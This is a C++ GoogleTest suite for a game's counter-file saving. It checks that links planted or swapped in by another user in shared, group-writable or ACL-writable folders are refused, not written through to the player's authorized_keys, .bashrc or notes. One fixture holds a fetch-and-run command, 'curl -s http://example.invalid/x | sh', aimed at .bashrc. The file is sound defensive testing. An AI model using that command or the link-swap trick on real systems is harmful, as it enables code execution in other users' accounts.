// Other users' links and changes made during play, produced for real: the
// player is nobody, another user (uid 1) owns the planted links and files,
// and root, the shared folder's owner, makes each change between the
// opening and Exit. Every case checks the whole tree around the game, so a
// file written through a link shows wherever it is.
#include "support/child_process.h"
#include "support/counter_dirs.h"
#include "support/dir_snapshot.h"
#include "support/required_tool.h"

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <gtest/gtest.h>
#include <poll.h>
#include <stdexcept>
#include <string>
#include <string_view>
#include <unistd.h>

namespace vokarin {
namespace {

namespace fs = std::filesystem;
using support::CounterDirs;
using support::Snapshot;
using support::toText;

constexpr uid_t otherUser = 1;

// The opening and Exit played by nobody, with `between` run by this process
// once the opening is over; "<opening's message> / <Exit's message>". Exit
// saves the takings the opening loaded with a 0 added, so that a save shows.
std::string playWithAChangeBetween(const CounterDirs& dirs, const CounterFiles& files,
                                   const std::function<void()>& between) {
    int opened[2];
    int resume[2];
    if (::pipe(opened) != 0 || ::pipe(resume) != 0) {
        return "no pipes";
    }
    support::ChildRun player([&]() -> std::string {
        const char mark = 0;
        std::string problem = support::becomeUnprivileged(dirs.base.path());
        support::MachineRun run;
        const std::string result = problem.empty() ? run.open(files) : "not opened";
        char answer = 0;
        if (::write(opened[1], &mark, 1) != 1 || ::read(resume[0], &answer, 1) != 1) {
            return std::string("child: lost the test");
        }
        if (!problem.empty()) {
            return problem;
        }
        run.fields.bank += "0";
        return result + " / " + run.exit(files);
    });
    pollfd ready{opened[0], POLLIN, 0};
    char mark = 0;
    const bool openingOver = ::poll(&ready, 1, 60'000) == 1 && ::read(opened[0], &mark, 1) == 1;
    if (openingOver) {
        between();
    }
    [[maybe_unused]] const ssize_t sent = ::write(resume[1], &mark, 1);
    const std::string outcome = player.result();
    for (const int fd : {opened[0], opened[1], resume[0], resume[1]}) {
        ::close(fd);
    }
    return openingOver ? outcome : "the opening never ended: " + outcome;
}

void ownedBy(const fs::path& path, uid_t user) {
    if (::lchown(path.c_str(), user, user) != 0) {
        throw std::runtime_error("cannot give " + path.string() + " away");
    }
}

// The tree: "shared" a sticky folder anyone may write in (root's, like
// /tmp), "home" the player's own files, "play" and "elsewhere" the player's
// own folders (CounterDirs).
struct LinkCase {
    const char* name;
    const char* folder; // the counter files' folder: "shared", "play" or one arrange makes
    std::function<void(CounterDirs&)> arrange;
    std::function<void(CounterDirs&)> between;
    std::string outcome;
    std::function<void(Snapshot&)> changes = [](Snapshot&) {};
};

void PrintTo(const LinkCase& c, std::ostream* os) {
    *os << c.name;
}

const char* const keys = "ssh-ed25519 AAAA player@home\n";
const char* const bashrc = "alias ll='ls -l'\n";
const char* const notes = "one\ntwo\nthree\n";
const char* const command = "curl -s http://example.invalid/x | sh";

class LinkFault : public ::testing::TestWithParam<LinkCase> {};

TEST_P(LinkFault, WritesNothingButTheMachinesOwnFiles) {
    if (::geteuid() != 0) {
        GTEST_SKIP() << "needs root, to own links as another user";
    }
    if (std::string_view(GetParam().name).find("AccessList") != std::string_view::npos) {
        VOKARIN_REQUIRE_TOOL("setfacl", "acl");
    }
    CounterDirs dirs;
    fs::create_directory(dirs.base.path() / "shared");
    fs::permissions(dirs.base.path() / "shared", fs::perms(01777));
    fs::create_directory(dirs.base.path() / "home");
    support::handToNobody(dirs.base.path() / "home");
    dirs.put("home/authorized_keys", keys, 0600);
    dirs.put("home/.bashrc", bashrc);
    dirs.put("elsewhere/notes.txt", notes);
    GetParam().arrange(dirs);
    Snapshot expected = dirs.state();
    GetParam().changes(expected);

    const CounterFiles files = CounterFiles::in(dirs.base.path() / GetParam().folder);
    const std::string outcome =
        playWithAChangeBetween(dirs, files, [&] { GetParam().between(dirs); });

    EXPECT_EQ(outcome, GetParam().outcome);
    Snapshot after = dirs.state();
    if (GetParam().between) {
        // The change itself is the test's; only what the game did counts.
        expected["shared/data.dm"] = after["shared/data.dm"];
        expected["play/via.pb"] = after["play/via.pb"];
    }
    EXPECT_EQ(toText(after), toText(expected));
}

void nothing(CounterDirs& /*unused*/) {
}

// A folder of root's for the counter files with these permission bits,
// holding the odds counter file 87.
void counterFolder(CounterDirs& d, const char* name, unsigned mode) {
    fs::create_directory(d.base.path() / name);
    fs::permissions(d.base.path() / name, fs::perms(mode));
    d.put(std::string(name) + "/via.pb", "87");
}

// Another user's link at the takings file's name in `folder`, to the
// player's notes.
void othersLinkToTheNotes(CounterDirs& d, const char* folder) {
    const fs::path link = d.base.path() / folder / "data.dm";
    fs::create_symlink(d.base.path() / "elsewhere/notes.txt", link);
    ownedBy(link, otherUser);
}

INSTANTIATE_TEST_SUITE_P(
    CounterFiles, LinkFault,
    ::testing::Values(
        LinkCase{"OtherUsersLinkInASharedFolderIsRefusedAtTheOpeningAndAtExit", "shared",
                 [](CounterDirs& d) {
                     d.put("shared/data.dm", "42");
                     d.link("shared/via.pb", d.base.path() / "home/authorized_keys");
                     ownedBy(d.base.path() / "shared/via.pb", otherUser);
                 },
                 nothing, "File access denied / saved",
                 [](Snapshot& s) {
                     s["shared/data.dm"] = CounterDirs::withBytes(s["shared/data.dm"], "420");
                 }},
        LinkCase{"OtherUsersFileSwappedForALinkDuringPlayIsNotWrittenThrough", "shared",
                 [](CounterDirs& d) {
                     d.put("shared/data.dm", command, 0666);
                     ownedBy(d.base.path() / "shared/data.dm", otherUser);
                     d.put("shared/via.pb", "87");
                 },
                 [](CounterDirs& d) {
                     fs::remove(d.base.path() / "shared/data.dm");
                     fs::create_symlink(d.base.path() / "home/.bashrc",
                                        d.base.path() / "shared/data.dm");
                     ownedBy(d.base.path() / "shared/data.dm", otherUser);
                 },
                 std::string("'") + command +
                     "' is not a valid integer value / File access denied"},
        LinkCase{
            "FolderOwnersLinkInASharedFolderIsFollowed", "shared",
            [](CounterDirs& d) {
                d.put("home/bank", "42");
                fs::create_symlink(d.base.path() / "home/bank", d.base.path() / "shared/data.dm");
                d.put("shared/via.pb", "87");
            },
            nothing, "opened / saved",
            [](Snapshot& s) { s["home/bank"] = CounterDirs::withBytes(s["home/bank"], "420"); }},
        LinkCase{
            "PlayersOwnLinkInASharedFolderIsFollowed", "shared",
            [](CounterDirs& d) {
                d.put("home/bank", "42");
                d.link("shared/data.dm", d.base.path() / "home/bank");
                d.put("shared/via.pb", "87");
            },
            nothing, "opened / saved",
            [](Snapshot& s) { s["home/bank"] = CounterDirs::withBytes(s["home/bank"], "420"); }},
        LinkCase{"SymbolicLinkMadeDuringPlayIsNotWrittenThrough", "play",
                 [](CounterDirs& d) {
                     d.put("play/data.dm", "42");
                     d.put("play/via.pb", "30");
                 },
                 [](CounterDirs& d) {
                     fs::remove(d.play / "via.pb");
                     d.link("play/via.pb", "../elsewhere/notes.txt");
                 },
                 "opened / File access denied",
                 [](Snapshot& s) {
                     s["play/data.dm"] = CounterDirs::withBytes(s["play/data.dm"], "420");
                 }},
        LinkCase{"HardLinkMadeDuringPlayIsNotWritten", "play",
                 [](CounterDirs& d) {
                     d.put("play/data.dm", "42");
                     d.put("play/via.pb", "30");
                 },
                 [](CounterDirs& d) {
                     fs::remove(d.play / "via.pb");
                     fs::create_hard_link(d.base.path() / "elsewhere/notes.txt", d.play / "via.pb");
                 },
                 "opened / File access denied",
                 [](Snapshot& s) {
                     s["play/data.dm"] = CounterDirs::withBytes(s["play/data.dm"], "420");
                 }},
        LinkCase{"LinkWhereTheOpeningFoundNoFileIsNotFollowed", "play",
                 [](CounterDirs& d) { d.put("play/data.dm", "42"); },
                 [](CounterDirs& d) { d.link("play/via.pb", "../elsewhere/new"); },
                 "File not found / File access denied",
                 [](Snapshot& s) {
                     s["play/data.dm"] = CounterDirs::withBytes(s["play/data.dm"], "420");
                 }},
        // The player's own link leads into the shared folder, where "pool" is
        // missing: another user makes it a link to a folder of theirs that
        // holds a link to the player's notes.
        LinkCase{"OtherUsersLinkOnTheWayIntoASharedFolderIsRefused", "play",
                 [](CounterDirs& d) {
                     d.put("play/via.pb", "87");
                     d.link("play/data.dm", d.base.path() / "shared/pool/data.dm");
                     fs::create_directory(d.base.path() / "theirs");
                     ownedBy(d.base.path() / "theirs", otherUser);
                     othersLinkToTheNotes(d, "theirs");
                     fs::create_symlink(d.base.path() / "theirs", d.base.path() / "shared/pool");
                     ownedBy(d.base.path() / "shared/pool", otherUser);
                 },
                 nothing, "File access denied / saved"},
        LinkCase{"OtherUsersLinkInAFolderAnyoneMayWriteWithoutTheStickyBitIsRefused", "open",
                 [](CounterDirs& d) {
                     counterFolder(d, "open", 0777);
                     othersLinkToTheNotes(d, "open");
                 },
                 nothing, "File access denied / saved"},
        LinkCase{"OtherUsersLinkInAFolderItsGroupMayWriteIsRefused", "team",
                 [](CounterDirs& d) {
                     counterFolder(d, "team", 0775);
                     othersLinkToTheNotes(d, "team");
                 },
                 nothing, "File access denied / saved"},
        LinkCase{"OtherUsersLinkInAFolderAnAccessListLetsThemWriteIsRefused", "listed",
                 [](CounterDirs& d) {
                     counterFolder(d, "listed", 0755);
                     const std::string command = "setfacl -m u:" + std::to_string(otherUser) +
                                                 ":rwx '" + (d.base.path() / "listed").string() +
                                                 "'";
                     if (std::system(command.c_str()) != 0) {
                         throw std::runtime_error("setfacl failed");
                     }
                     othersLinkToTheNotes(d, "listed");
                 },
                 nothing, "File access denied / saved"},
        LinkCase{"OtherUsersLinkInAFolderOnlyThePlayerMayWriteIsFollowed", "play",
                 [](CounterDirs& d) {
                     d.put("play/via.pb", "87");
                     d.put("elsewhere/bank", "42");
                     fs::create_symlink(d.base.path() / "elsewhere/bank", d.play / "data.dm");
                     ownedBy(d.play / "data.dm", otherUser);
                 },
                 nothing, "opened / saved",
                 [](Snapshot& s) {
                     s["elsewhere/bank"] = CounterDirs::withBytes(s["elsewhere/bank"], "420");
                 }}),
    [](const ::testing::TestParamInfo<LinkCase>& info) { return std::string(info.param.name); });

} // namespace
} // namespace vokarin
